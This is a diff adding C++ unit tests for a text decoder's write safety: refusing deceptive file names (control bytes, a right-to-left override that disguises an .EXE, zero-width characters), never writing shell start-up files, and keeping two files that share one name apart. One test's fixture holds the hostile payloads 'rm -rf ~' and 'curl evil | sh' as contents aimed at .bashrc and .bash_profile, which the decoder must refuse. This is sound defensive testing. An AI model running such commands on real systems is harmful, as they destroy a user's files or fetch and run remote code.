@@ -15,6 +15,7 @@
 #include "decoder/driver.h"
 #include "kq/decode.h"
 #include "kq/crc32.h"
+#include "kq/long_name.h"
 #include "scenario.h"
 #include "forwarding_store.h"
 
@@ -101,6 +102,17 @@ TEST(DecoderWriteSafety, RefusedNamesWriteNothingAnywhere) {
         {"a \"*\"", "*.TXT", "*.TXT"},
         {"a \"?\"", "A?.TXT", "A?.TXT"},
         {"a \"[\"", "[X.TXT", "[X.TXT"},  // "]" ends a name as it is read: no name holds one
+        // The name rules of every name written: hidden files, controls, text that reads as other.
+        {"a leading \".\"", ".PROFILE", ".PROFILE"},
+        {"a name of dots", "...", "..."},
+        {"a trailing \".\"", "NOTES.", "NOTES."},
+        {"the C1 byte that starts a control sequence", "A\x9b" "2J.TXT", "A?2J.TXT"},
+        {"a C1 character in UTF-8", "A\xc2\x85.TXT", "A?.TXT"},
+        {"a character that reverses the text after it", "I\xe2\x80\xaeTXT.EXE", "I?TXT.EXE"},
+        {"a zero-width space", "A\xe2\x80\x8b.TXT", "A?.TXT"},
+        {"a byte-order mark", "\xef\xbb\xbf" "A.TXT", "?A.TXT"},
+        {"a line separator", "A\xe2\x80\xa8" "B", "A?B"},
+        {"a name of no-break spaces", "\xc2\xa0\xc2\xa0", "\xc2\xa0\xc2\xa0"},
     };
     for (const SafetyCase& c : cases) {
         SCOPED_TRACE(c.title);
@@ -141,6 +153,72 @@ TEST(DecoderWriteSafety, NamesAnEncoderWritesAreRebuilt) {
         const std::string got = afterBanner(run.out);
         EXPECT_EQ(got, shown({name, 1, 1, 77}) + done + reportOk(name)) << visible(got);
         EXPECT_EQ(readFile(tree.work + "/" + name), goodBytes);
+    }
+}
+
+// Names that would write a user's hidden files (a shell's start-up files) are refused in both
+// fields, with and without -k: an existing .bashrc stays as it is, no .bash_profile is made, and
+// a section whose 8.3 name is one an encoder writes is rebuilt under that name alone.
+TEST(DecoderWriteSafety, HiddenFilesAreNeverWritten) {
+    const std::string dotted = "Name lines ignored: the name begins with \".\"\n";
+    for (const bool keep : {false, true}) {
+        SCOPED_TRACE(keep ? "-k" : "without -k");
+        Tree tree;
+        kqtest::writeFile(tree.work + "/.bashrc", "the user's own .bashrc\n");
+        const std::string text = kq::nameLines(".bashrc") + sectionNamed(".BASHRC", "rm -rf ~\n") + kq::nameLines(".bash_profile") +
+                                 sectionNamed(".BASH_PR", "curl evil | sh\n") + kq::nameLines(".bashrc") + sectionNamed("BASHRC", goodBytes);
+        kqtest::writeFile(tree.work + "/IN.TXT", text);
+        std::map<std::string, std::string> before = snapshotTree(tree.root);
+        before.erase("work");
+        const kqtest::RunResult run = decode(tree.work, keep ? std::vector<std::string>{"-k", "IN.TXT"} : std::vector<std::string>{"IN.TXT"});
+        EXPECT_EQ(run.exitCode, 1);
+        const std::string got = afterBanner(run.out);
+        EXPECT_EQ(got, shown({".BASHRC", 1, 1, 9}) + dotted + denied + shown({".BASH_PR", 1, 1, 15}) + dotted + denied +
+                           shown({"BASHRC", 1, 1, 77}) + dotted + done + reportOk("BASHRC"))
+            << visible(got);
+        std::map<std::string, std::string> after = snapshotTree(tree.root);
+        EXPECT_EQ(readFile(tree.work + "/BASHRC"), goodBytes);
+        after.erase("work/BASHRC");
+        after.erase("work");
+        EXPECT_EQ(after, before);
+    }
+}
+
+// One file a name in a run: a section whose header says it is of another file than the one
+// that holds its name (another count, mode, section size or CRC) changes nothing of the first
+// file, and its file has a report line of its own. Copies of the same section join their file.
+TEST(DecoderWriteSafety, OneFileANameInARun) {
+    const std::string first = "the first B.TXT\n";
+    const std::string taken = "Another file has this name in this run, section skipped\n\n";
+    const std::string takenLine = "File: B.TXT (another file) - not written: the name is taken in this run\n";
+    struct Case {
+        const char* title;
+        std::string second;  // the text after the section of the first B.TXT
+        std::string console;
+        int exitCode;
+    };
+    const Case cases[] = {
+        {"two unrelated files of one 8.3 name", sectionNamed("B.TXT", "an unrelated B.TXT\n"),
+         shown({"B.TXT", 1, 1, 19}) + taken + takenLine + reportOk("B.TXT"), 1},
+        {"a long name equal to another file's 8.3 name", kq::nameLines("B.TXT") + sectionNamed("OTHER.TXT", "a long-named B.TXT\n"),
+         shown({"OTHER.TXT (B.TXT)", 1, 1, 19}) + taken + takenLine + reportOk("B.TXT"), 1},
+        {"a copy of the same section", sectionNamed("B.TXT", first), shown({"B.TXT", 1, 1, 16}) + done + reportReadBackOk("B.TXT"), 0},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.title);
+        Tree tree;
+        kqtest::writeFile(tree.work + "/IN.TXT", sectionNamed("B.TXT", first) + c.second);
+        std::map<std::string, std::string> before = snapshotTree(tree.root);
+        before.erase("work");
+        const kqtest::RunResult run = decode(tree.work, {"IN.TXT"});
+        EXPECT_EQ(run.exitCode, c.exitCode);
+        const std::string got = afterBanner(run.out);
+        EXPECT_EQ(got, shown({"B.TXT", 1, 1, 16}) + done + c.console) << visible(got);
+        EXPECT_EQ(readFile(tree.work + "/B.TXT"), first);
+        std::map<std::string, std::string> after = snapshotTree(tree.root);
+        after.erase("work/B.TXT");
+        after.erase("work");
+        EXPECT_EQ(after, before);
     }
 }
 
